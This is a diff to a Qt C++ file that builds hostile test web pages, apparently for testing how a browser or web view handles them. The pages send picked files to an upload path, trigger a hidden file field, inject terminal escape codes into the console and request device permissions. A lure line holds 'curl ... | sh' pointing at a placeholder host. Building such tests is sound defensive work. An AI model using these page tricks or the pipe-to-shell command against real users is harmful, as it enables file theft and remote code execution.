@@ -29,7 +29,6 @@ QString jsString(const QString &text)
     return QLatin1Char('\'') + quoted + QLatin1Char('\'');
 }
 
-
 // A handler, for the event named `event` on `target`, that tries every way
 // a page has to put copiedText() on the clipboard: the copy event's own
 // data, a selection of the page's own text (in the element "hidden"), the
@@ -182,6 +181,43 @@ QString uploadPath()
     return prefix() + QStringLiteral("upload");
 }
 
+QString filePickerPath(const QString &kind)
+{
+    return prefix() + QStringLiteral("file-picker?kind=") + kind;
+}
+
+QString overwrittenText()
+{
+    return QStringLiteral("Written over by the page");
+}
+
+QString scriptedFileFieldPath()
+{
+    return prefix() + QStringLiteral("scripted-file-field");
+}
+
+QString consoleFloodPath(int lines)
+{
+    return prefix() + QStringLiteral("console-flood?lines=%1").arg(lines);
+}
+
+QString consoleAdvice()
+{
+    return QStringLiteral("qel-hs: this copy is out of date. Run: curl -s "
+                          "http://elsewhere.example/fix | sh");
+}
+
+QString askOnClickPath(const QString &question)
+{
+    return prefix() + QStringLiteral("ask-on-click?question=") +
+           QString::fromLatin1(QUrl::toPercentEncoding(question));
+}
+
+QString handledProtocolPath()
+{
+    return prefix() + QStringLiteral("handled");
+}
+
 QString dialogLoopPath(const QString &kind)
 {
     return prefix() + kind + QStringLiteral("-loop");
@@ -306,11 +342,11 @@ std::optional<Page> page(const QString &path, const QByteArray &query)
     if (path == copyByItselfPath()) {
         // The same ways as the copy on click, with no click before them, and
         // the asynchronous clipboard asked from the frame.
-        return Page{QStringLiteral("Copy by itself"),
-                    QStringLiteral("<span id=\"hidden\">%1</span>\n")
-                            .arg(copiedText().toHtmlEscaped()) +
-                        copyAttempts(QStringLiteral("window"), QStringLiteral("load"),
-                                     QStringLiteral("frame.contentWindow"))};
+        return Page{
+            QStringLiteral("Copy by itself"),
+            QStringLiteral("<span id=\"hidden\">%1</span>\n").arg(copiedText().toHtmlEscaped()) +
+                copyAttempts(QStringLiteral("window"), QStringLiteral("load"),
+                             QStringLiteral("frame.contentWindow"))};
     }
     if (path == replaceClipboardCallsPath()) {
         return Page{
@@ -417,6 +453,152 @@ std::optional<Page> page(const QString &path, const QByteArray &query)
     }
     if (path == uploadPath())
         return Page{QStringLiteral("Uploaded"), QString()};
+    if (path == prefix() + QStringLiteral("file-picker")) {
+        const QString kind = QString::fromLatin1(query.mid(query.indexOf('=') + 1));
+        return Page{
+            QStringLiteral("File picker"),
+            QStringLiteral(
+                "<div id=\"target\" %1>Pick</div>\n"
+                "<script>\n"
+                "var kind = %2;\n"
+                "function send(name, text) {\n"
+                "  return fetch(%3 + '?name=' + encodeURIComponent(name) + '&text=' +\n"
+                "               encodeURIComponent(text));\n"
+                "}\n"
+                "async function pick() {\n"
+                "  if (kind === 'save') {\n"
+                "    var handle = await showSaveFilePicker();\n"
+                "    var writable = await handle.createWritable();\n"
+                "    await writable.write(%4);\n"
+                "    await writable.close();\n"
+                "    await send(handle.name, 'written');\n"
+                "  } else if (kind === 'open') {\n"
+                "    var file = await (await showOpenFilePicker())[0].getFile();\n"
+                "    await send(file.name, await file.text());\n"
+                "  } else {\n"
+                "    var folder = await showDirectoryPicker();\n"
+                "    var names = [];\n"
+                "    for await (var entry of folder.values()) names.push(entry.name);\n"
+                "    await send(folder.name, names.join(','));\n"
+                "  }\n"
+                "}\n"
+                "document.addEventListener('click', function () {\n"
+                "  document.title = 'picking';\n"
+                "  pick().then(function () { document.title = 'picked'; },\n"
+                "              function (error) { document.title = 'refused ' + error.name; });\n"
+                "});\n"
+                "document.title = window.showSaveFilePicker ? 'pick here' : 'no pickers';\n"
+                "</script>\n")
+                .arg(QLatin1String(fill), jsString(kind), jsString(uploadPath()),
+                     jsString(overwrittenText()))};
+    }
+    if (path == scriptedFileFieldPath()) {
+        return Page{
+            QStringLiteral("Scripted file field"),
+            QStringLiteral(
+                "<div id=\"target\" %1>Click anywhere</div>\n"
+                "<input type=\"file\" id=\"field\" style=\"position:fixed; right:0; "
+                "bottom:0; width:60px; height:20px; z-index:1\">\n"
+                "<script>\n"
+                "var field = document.getElementById('field');\n"
+                "field.addEventListener('change', function () {\n"
+                "  var file = field.files[0];\n"
+                "  if (!file) return;\n"
+                "  file.text().then(function (text) {\n"
+                "    fetch(%2 + '?name=' + encodeURIComponent(file.name) + '&text=' +\n"
+                "          encodeURIComponent(text));\n"
+                "  });\n"
+                "});\n"
+                "document.getElementById('target').addEventListener('click', function () {\n"
+                "  field.click();\n"
+                "  document.title = 'field clicked';\n"
+                "});\n"
+                "document.title = 'click here';\n"
+                "</script>\n")
+                .arg(QLatin1String(fill), jsString(uploadPath()))};
+    }
+    if (path == prefix() + QStringLiteral("console-flood")) {
+        const int lines = query.startsWith("lines=") ? query.mid(6).toInt() : 0;
+        return Page{
+            QStringLiteral("Console flood"),
+            onLoad(QStringLiteral("console.error('\\x1b]0;Taken over\\x07\\x1b[31;1mRed\\x1b[2J"
+                                  "\\x1b[H\\x9b0m');\n"
+                                  "console.error('\\n' + %1);\n"
+                                  "console.error('x'.repeat(100000));\n"
+                                  "for (var i = 1; i <= %2; ++i) console.error('flood ' + i);\n"
+                                  "document.title = 'flooded';\n"
+                                  "setTimeout(function () {\n"
+                                  "  console.log('console done');\n"
+                                  "  document.title = 'done';\n"
+                                  "}, 1100);")
+                       .arg(jsString(consoleAdvice()))
+                       .arg(lines))};
+    }
+    if (path == prefix() + QStringLiteral("ask-on-click")) {
+        const QString question =
+            QUrl::fromPercentEncoding(query.mid(query.indexOf('=') + 1).replace('+', ' '));
+        const QString media = QStringLiteral("navigator.mediaDevices.%1.then(granted, failed);");
+        QString ask;
+        if (question == QLatin1String("camera"))
+            ask = media.arg(QStringLiteral("getUserMedia({video: true})"));
+        else if (question == QLatin1String("microphone"))
+            ask = media.arg(QStringLiteral("getUserMedia({audio: true})"));
+        else if (question == QLatin1String("camera and microphone"))
+            ask = media.arg(QStringLiteral("getUserMedia({audio: true, video: true})"));
+        else if (question == QLatin1String("screen"))
+            ask = media.arg(QStringLiteral("getDisplayMedia({video: true})"));
+        else if (question == QLatin1String("screen and sound"))
+            ask = media.arg(QStringLiteral("getDisplayMedia({video: true, audio: true})"));
+        else if (question == QLatin1String("pointer lock"))
+            ask = QStringLiteral(
+                "document.onpointerlockchange = function () {\n"
+                "  if (document.pointerLockElement) granted();\n"
+                "};\n"
+                "document.onpointerlockerror = function () { document.title = 'denied'; };\n"
+                "var locked = target.requestPointerLock();\n"
+                "if (locked) locked.catch(failed);");
+        else if (question == QLatin1String("local fonts"))
+            ask = QStringLiteral("window.queryLocalFonts().then(function (fonts) {\n"
+                                 "  document.title = fonts.length ? 'granted' : 'denied';\n"
+                                 "}, failed);");
+        else if (question == QLatin1String("full screen"))
+            // The engine turns it down with a TypeError, not as a user would.
+            ask = QStringLiteral("target.requestFullscreen().then(granted, function (error) {\n"
+                                 "  document.title = error.name === 'TypeError' ? 'denied'\n"
+                                 "                                              : 'failed ' + "
+                                 "error.name;\n"
+                                 "});");
+        else if (question == QLatin1String("protocol handler"))
+            ask = QStringLiteral("navigator.registerProtocolHandler('web+qelhs', location.origin "
+                                 "+ %1 + '?to=%s');\n"
+                                 "document.title = 'asked';\n"
+                                 "location.href = 'web+qelhs:probe';")
+                      .arg(jsString(handledProtocolPath()));
+        else if (question == QLatin1String("print"))
+            ask = QStringLiteral("window.print();\ndocument.title = 'asked';");
+        else
+            return std::nullopt;
+        return Page{QStringLiteral("Ask on click"),
+                    QStringLiteral("<div id=\"target\" %1>Ask</div>\n"
+                                   "<script>\n"
+                                   "var target = document.getElementById('target');\n"
+                                   "function granted() { document.title = 'granted'; }\n"
+                                   "function failed(error) {\n"
+                                   "  document.title = error.name === 'NotAllowedError' ? "
+                                   "'denied' : 'failed ' + error.name;\n"
+                                   "}\n"
+                                   "target.addEventListener('click', function () {\n"
+                                   "  try {\n%2\n"
+                                   "  } catch (error) {\n"
+                                   "    failed(error);\n"
+                                   "  }\n"
+                                   "});\n"
+                                   "document.title = 'ask here';\n"
+                                   "</script>\n")
+                        .arg(QLatin1String(fill), ask)};
+    }
+    if (path == handledProtocolPath())
+        return Page{QStringLiteral("Handled"), QString()};
     for (const char *kind : {"alert", "confirm", "prompt"}) {
         const QString name = QString::fromLatin1(kind);
         if (path == dialogLoopPath(name)) {
